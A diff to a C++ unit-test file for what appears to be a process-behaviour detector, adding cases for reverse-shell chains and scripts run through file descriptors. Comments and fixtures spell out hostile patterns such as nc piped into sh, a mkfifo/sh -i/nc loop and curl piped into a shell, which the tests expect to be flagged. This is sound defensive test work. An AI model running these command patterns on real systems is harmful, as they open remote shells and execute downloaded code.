@@ -102,6 +102,9 @@ struct World {
     QHash<FileId, DownloadMark> downloads;
     QHash<qint64, QList<ProcessInfo>> ancestry; // pid -> its ancestors, parent first
     QSet<quint16> listening;                 // TCP ports listened on
+    QHash<qint64, QList<StdioFacts>> reads;  // pid -> pipes and FIFOs it opened for reading
+    QHash<quint64, qint64> unixPeers;        // UNIX socket inode -> pid holding its other end
+    QHash<QPair<qint64, int>, FdTarget> fdTargets; // (pid, fd) -> what the descriptor is
     std::optional<ProcessInfo> parent;
     RuleTrigger trigger = RuleTrigger::exec;
     std::optional<InetPeer> connection;
@@ -113,6 +116,25 @@ struct World {
             roles.insert(p.pid, r);
         others << p;
         return others.back();
+    }
+
+    // The processes writing into the pipe, FIFO or UNIX socket `f`.
+    QList<LinkedProcess> writersOn(const StdioFacts& f, qint64 except) const
+    {
+        QList<LinkedProcess> out;
+        if (f.kind == StdioFacts::Kind::socket && f.family == AF_UNIX) {
+            for (const ProcessInfo& o : others) {
+                if (unixPeers.value(f.ino) == o.pid)
+                    out << LinkedProcess{o, QStringLiteral("UNIX socket")};
+            }
+            return out;
+        }
+        const QString ch = f.channel();
+        for (const ProcessInfo& o : others) {
+            if (!ch.isEmpty() && o.pid != except && (o.fds[1].channel() == ch || o.fds[2].channel() == ch))
+                out << LinkedProcess{o, f.kind == StdioFacts::Kind::pipe ? QStringLiteral("pipe") : QStringLiteral("FIFO")};
+        }
+        return out;
     }
 
     RuleContext context() const
@@ -142,12 +164,18 @@ struct World {
                 }
                 return out;
             }
-            const QString ch = q.fds[0].channel();
-            for (const ProcessInfo& o : others) {
-                if (!ch.isEmpty() && o.pid != q.pid && (o.fds[1].channel() == ch || o.fds[2].channel() == ch))
-                    out << LinkedProcess{o, q.fds[0].kind == StdioFacts::Kind::pipe ? QStringLiteral("pipe") : QStringLiteral("FIFO")};
-            }
+            return writersOn(q.fds[0], q.pid);
+        };
+        ctx.upstreamWriters = [this](const ProcessInfo& q) {
+            QList<LinkedProcess> out = writersOn(q.fds[0], q.pid);
+            for (const StdioFacts& f : reads.value(q.pid))
+                out << writersOn(f, q.pid);
             return out;
+        };
+        ctx.fdTarget = [this](const ProcessInfo& q, int fd) -> std::optional<FdTarget> {
+            if (const auto it = fdTargets.constFind({q.pid, fd}); it != fdTargets.constEnd())
+                return *it;
+            return std::nullopt;
         };
         ctx.remoteLink = [this](const ProcessInfo& q) -> std::optional<InetPeer> {
             if (links.contains(q.pid))
@@ -366,6 +394,128 @@ QList<RuleCase> ruleCases()
         b64e.argv = {QStringLiteral("base64"), QStringLiteral("-w0")};
         encode.add(b64e, kDecoder);
         add("encoderIntoAShellIsHarmless", decShell, encode, none);
+    }
+
+    // --- channels of several hops -------------------------------------------
+    {
+        // nc | cat | sh
+        World w;
+        w.roles.insert(50, kShell);
+        ProcessInfo nc = proc(51, QStringLiteral("/usr/bin/nc.openbsd"), {QStringLiteral("nc"), QStringLiteral("203.0.113.9"), QStringLiteral("4444")});
+        nc.fds = {tty(), pipe(60), tty()};
+        w.add(nc, kRelay);
+        w.links.insert(51, QStringLiteral("203.0.113.9:4444"));
+        ProcessInfo cat = proc(52, QStringLiteral("/usr/bin/cat"), {QStringLiteral("cat")});
+        cat.fds = {pipe(60), pipe(61), tty()};
+        w.add(cat);
+        ProcessInfo sh = proc(50, QStringLiteral("/usr/bin/dash"), {QStringLiteral("sh")});
+        sh.fds = {pipe(61), tty(), tty()};
+        add("shellFedThroughCatFromAConnectedRelay", sh, w, {QStringLiteral("interactive-channel")}, Severity::critical);
+
+        World offline = w;
+        offline.links.clear();
+        add("localPipelineIntoAShellWithNoConnectionAnywhere", sh, offline, none);
+
+        // cat file | grep x | sh -c 'wc -l': the shell runs its own text.
+        ProcessInfo wc = sh;
+        wc.argv = {QStringLiteral("sh"), QStringLiteral("-c"), QStringLiteral("wc -l")};
+        add("pipelineIntoAShellRunningItsOwnText", wc, w, none);
+
+        // mkfifo f; cat f | sh -i 2>&1 | nc host port > f: cat reads the
+        // FIFO on a descriptor of its own.
+        World fifoCat = w;
+        fifoCat.others.clear();
+        ProcessInfo ncF = nc;
+        ncF.fds = {pipe(62), fifo(63), tty()};
+        fifoCat.add(ncF, kRelay);
+        ProcessInfo catF = cat;
+        catF.argv << QStringLiteral("f");
+        catF.fds = {tty(), pipe(61), tty()};
+        fifoCat.add(catF);
+        fifoCat.reads.insert(52, {fifo(63)});
+        ProcessInfo shI = sh;
+        shI.argv << QStringLiteral("-i");
+        shI.fds = {pipe(61), pipe(62), pipe(62)};
+        add("interactiveShellFedByCatReadingARelaysFifo", shI, fifoCat, {QStringLiteral("interactive-channel")}, Severity::critical);
+
+        // A python relay between a TCP socket and a socketpair whose other
+        // end is the shell's standard streams.
+        World pair;
+        pair.roles.insert(54, kShell);
+        ProcessInfo relay = proc(53, QStringLiteral("/usr/bin/python3.11"), {QStringLiteral("python3"), QStringLiteral("relay.py")});
+        pair.add(relay, kInterp);
+        pair.links.insert(53, QStringLiteral("203.0.113.9:443"));
+        pair.unixPeers.insert(71, 53);
+        ProcessInfo pairShell = proc(54, QStringLiteral("/usr/bin/dash"), {QStringLiteral("sh"), QStringLiteral("-i")});
+        StdioFacts unixEnd = sock(71, {}, 0, AF_UNIX);
+        pairShell.fds = {unixEnd, unixEnd, unixEnd};
+        add("shellOnASocketpairOfAConnectedRelay", pairShell, pair, {QStringLiteral("interactive-channel")}, Severity::critical);
+
+        // nc … | script -qc sh: a pty whose master holder reads a relay.
+        World ptyHop;
+        ptyHop.roles.insert(56, kShell);
+        ProcessInfo ncP = nc;
+        ncP.fds = {tty(), pipe(64), tty()};
+        ptyHop.add(ncP, kRelay);
+        ptyHop.links.insert(51, QStringLiteral("203.0.113.9:4444"));
+        ProcessInfo scr = proc(55, QStringLiteral("/usr/bin/script"), {QStringLiteral("script"), QStringLiteral("-qc"), QStringLiteral("sh")});
+        scr.fds = {pipe(64), tty(), tty()};
+        ptyHop.add(scr);
+        ptyHop.terminals.insert(9, 55);
+        ProcessInfo ptyShell = proc(56, QStringLiteral("/usr/bin/dash"), {QStringLiteral("sh")});
+        ptyShell.fds = {tty(9), tty(9), tty(9)};
+        add("shellOnAPtyWhoseHolderReadsAConnectedRelay", ptyShell, ptyHop, {QStringLiteral("interactive-channel")}, Severity::critical);
+
+        // curl | tee log | sh: a download, however many hops.
+        World dl;
+        dl.roles.insert(50, kShell);
+        ProcessInfo curl = proc(57, QStringLiteral("/usr/bin/curl"), {QStringLiteral("curl"), QStringLiteral("-s"), QStringLiteral("http://x")});
+        curl.fds = {tty(), pipe(60), tty()};
+        dl.add(curl, kDownloader);
+        dl.links.insert(57, QStringLiteral("203.0.113.5:80"));
+        dl.add(cat);
+        add("downloadThroughTeeIntoAShell", sh, dl, {QStringLiteral("piped-download")}, Severity::high);
+    }
+    {
+        // bash /proc/self/fd/3 3<script, python3 /proc/self/fd/5 of a
+        // deleted file, bash /dev/fd/3 of a download, of a socket.
+        World w;
+        w.roles.insert(80, kShell);
+        w.folders.insert(QStringLiteral("/dev/shm"), kShm);
+        w.folders.insert(QStringLiteral("/home/u"), kUserFolder);
+        ProcessInfo bash = proc(80, QStringLiteral("/usr/bin/bash"), {QStringLiteral("bash"), QStringLiteral("/proc/self/fd/3")});
+        World shm = w;
+        shm.fdTargets.insert({80, 3}, FdTarget{FdTarget::Kind::file, QStringLiteral("/dev/shm/x.sh"), false, FileId{9, 1}, 0});
+        add("scriptByDescriptorFromSharedMemory", bash, shm, {QStringLiteral("shm-exec")}, Severity::critical);
+
+        World home = w;
+        home.fdTargets.insert({80, 3}, FdTarget{FdTarget::Kind::file, QStringLiteral("/home/u/run.sh"), false, FileId{9, 2}, 0});
+        add("scriptByDescriptorFromAHomeFolder", bash, home, none);
+
+        ProcessInfo py = proc(80, QStringLiteral("/usr/bin/python3.11"), {QStringLiteral("python3"), QStringLiteral("/proc/80/fd/5")});
+        World gone = w;
+        gone.roles.insert(80, kInterp);
+        gone.fdTargets.insert({80, 5}, FdTarget{FdTarget::Kind::file, QStringLiteral("/home/u/x.py"), true, FileId{9, 3}, 0});
+        add("deletedScriptByItsOwnDescriptor", py, gone, {QStringLiteral("deleted-exe")}, Severity::critical);
+
+        // Another process's descriptor is not a script this one was given.
+        ProcessInfo other = py;
+        other.argv = {QStringLiteral("python3"), QStringLiteral("/proc/81/fd/5")};
+        World otherFd = gone;
+        otherFd.fdTargets.insert({80, 5}, gone.fdTargets.value({80, 5}));
+        add("anotherProcessesDescriptorIsNoScriptOfItsOwn", other, otherFd, none);
+
+        ProcessInfo devFd = bash;
+        devFd.argv = {QStringLiteral("bash"), QStringLiteral("/dev/fd/3")};
+        World dl = w;
+        dl.fdTargets.insert({80, 3}, FdTarget{FdTarget::Kind::file, QStringLiteral("/home/u/dl.sh"), false, FileId{9, 4}, 0});
+        dl.downloads.insert(FileId{9, 4}, DownloadMark{QStringLiteral("curl"), 77, QStringLiteral("/home/u/dl.sh")});
+        add("downloadedScriptByDescriptor", devFd, dl, {QStringLiteral("downloaded-exec")}, Severity::high);
+
+        World net = w;
+        net.fdTargets.insert({80, 3}, FdTarget{FdTarget::Kind::socket, {}, false, {}, 888});
+        net.sockets.insert(888, InetPeer{QStringLiteral("203.0.113.9:80"), false});
+        add("scriptReadStraightFromAConnection", devFd, net, {QStringLiteral("substituted-payload")}, Severity::high);
     }
 
     // --- relays -------------------------------------------------------------
@@ -1054,6 +1204,81 @@ TEST(ProcessRuleTableShape, EveryRuleIsWholeAndHasCasesOfItsOwn)
         EXPECT_NE(r.triggers, 0);
         EXPECT_TRUE(bool(r.when));
         EXPECT_TRUE(covered.contains(r.id)) << "no case makes this rule fire";
+    }
+}
+
+// The walk up a channel: how far it goes, what it names, and that it ends.
+TEST(ChannelWalk, FollowsUpToEightHopsThroughLoopsAndNamesEachHop)
+{
+    // sh <- cat(101) <- cat(102) <- … <- nc(100 + hops)
+    auto chain = [](int hops, bool loop) {
+        World w;
+        w.roles.insert(100, kShell);
+        for (int i = 1; i < hops; ++i) {
+            ProcessInfo c = proc(100 + i, QStringLiteral("/usr/bin/cat"), {QStringLiteral("cat")});
+            c.fds = {pipe(quint64(200 + i + 1)), pipe(quint64(200 + i)), tty()};
+            w.add(c);
+        }
+        ProcessInfo nc = proc(100 + hops, QStringLiteral("/usr/bin/nc"), {QStringLiteral("nc"), QStringLiteral("h"), QStringLiteral("1")});
+        nc.fds = {tty(), pipe(quint64(200 + hops)), tty()};
+        if (loop) // its input is the first cat's output: a ring
+            nc.fds[0] = pipe(201);
+        w.add(nc, kRelay);
+        w.links.insert(100 + hops, QStringLiteral("203.0.113.9:4444"));
+        return w;
+    };
+    ProcessInfo sh = proc(100, QStringLiteral("/usr/bin/dash"), {QStringLiteral("sh")});
+    sh.fds = {pipe(201), tty(), tty()};
+    struct Case {
+        const char* name;
+        int hops;
+        bool loop;
+        bool found;
+    } cases[] = {{"oneHop", 1, false, true}, {"threeHops", 3, false, true}, {"eightHops", 8, false, true},
+                 {"nineHopsIsBeyondTheBound", 9, false, false}, {"ringWithTheRelayInIt", 4, true, true}};
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.name);
+        const World w = chain(c.hops, c.loop);
+        const RuleContext ctx = w.context();
+        QList<LinkedProcess> hops;
+        const auto source = upstreamProcess(
+            sh, ctx, [&](const LinkedProcess& l, int) { return ctx.remoteLink(l.proc).has_value(); },
+            [](const LinkedProcess&, int) { return true; }, &hops);
+        ASSERT_EQ(source.has_value(), c.found);
+        const QList<Finding> found = processFindings(sh, ctx);
+        ASSERT_EQ(found.size(), c.found ? 1 : 0);
+        if (!c.found)
+            continue;
+        EXPECT_EQ(source->proc.pid, 100 + c.hops);
+        ASSERT_EQ(hops.size(), c.hops);
+        EXPECT_EQ(hops.front().proc.pid, 101);
+        const QString channel = found.front().extra.filter(QStringLiteral("Channel: ")).value(0);
+        if (c.hops == 1) {
+            EXPECT_TRUE(channel.isEmpty());
+        } else {
+            EXPECT_EQ(channel.count(QStringLiteral(" ← pipe ← ")), c.hops) << channel.toStdString();
+            EXPECT_TRUE(channel.endsWith(QStringLiteral("nc (%1)").arg(100 + c.hops))) << channel.toStdString();
+        }
+    }
+
+    // A ring with no connection in it ends.
+    World ring = chain(4, true);
+    ring.links.clear();
+    EXPECT_TRUE(processFindings(sh, ring.context()).isEmpty());
+}
+
+TEST(ProcessRuleHelpers, ScriptDescriptors)
+{
+    ProcessInfo p = proc(42, QStringLiteral("/usr/bin/bash"), {QStringLiteral("bash")});
+    struct Case {
+        const char* path;
+        std::optional<int> fd;
+    } cases[] = {{"/dev/fd/3", 3}, {"/proc/self/fd/5", 5}, {"/proc/thread-self/fd/7", 7}, {"/proc/42/fd/9", 9},
+                 {"/proc/43/fd/9", std::nullopt}, {"/dev/fd/", std::nullopt}, {"/dev/fd/3/x", std::nullopt},
+                 {"run.sh", std::nullopt}};
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.path);
+        EXPECT_EQ(scriptDescriptor(p, QString::fromLatin1(c.path)), c.fd);
     }
 }
 
